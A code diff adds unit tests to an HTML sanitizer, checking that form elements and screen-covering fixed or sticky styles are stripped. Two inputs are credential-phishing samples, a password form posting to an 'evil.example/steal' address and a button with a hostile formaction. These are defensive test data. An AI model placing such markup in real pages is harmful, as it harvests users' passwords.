@@ -46,6 +46,31 @@ describe('sanitizeHtml', () => {
     expect(el?.hasAttribute(attr)).toBe(false);
   });
 
+  it.each([
+    '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>',
+    '<input type="text" value="请输入密码">',
+    '<textarea>x</textarea><select><option>1</option></select>',
+    '<fieldset><button formaction="https://evil.example">go</button></fieldset>',
+  ])('leaves no form or input: %s', (html) => {
+    const out = parse(sanitizeHtml(html));
+    expect(out.querySelector('form, input, textarea, select, option, button, fieldset')).toBeNull();
+  });
+
+  it.each([
+    ['position:fixed;inset:0;background:#fff', 'background'],
+    // What the style parser does not take apart goes whole.
+    ['POSITION: Fixed; top:0', null],
+    ['position:sticky;top:0;color:red', 'color'],
+    ['position: -webkit-sticky', null],
+    ['position:relative;color:red', 'relative'],
+  ])('lays nothing over the screen outside the fragment: %s', (style, kept) => {
+    const el = parse(sanitizeHtml(`<div style="${style}">广告</div>`)).querySelector('div');
+    expect(el?.textContent).toBe('广告');
+    const left = el?.getAttribute('style') ?? '';
+    expect(left).not.toMatch(/fixed|sticky/i);
+    if (kept) expect(left).toContain(kept);
+  });
+
   it('keeps web addresses in any case of the scheme', () => {
     const el = parse(sanitizeHtml('<a href="HTTPS://a.cn/x">x</a>')).querySelector('a');
     expect(el?.getAttribute('href')).toBe('HTTPS://a.cn/x');
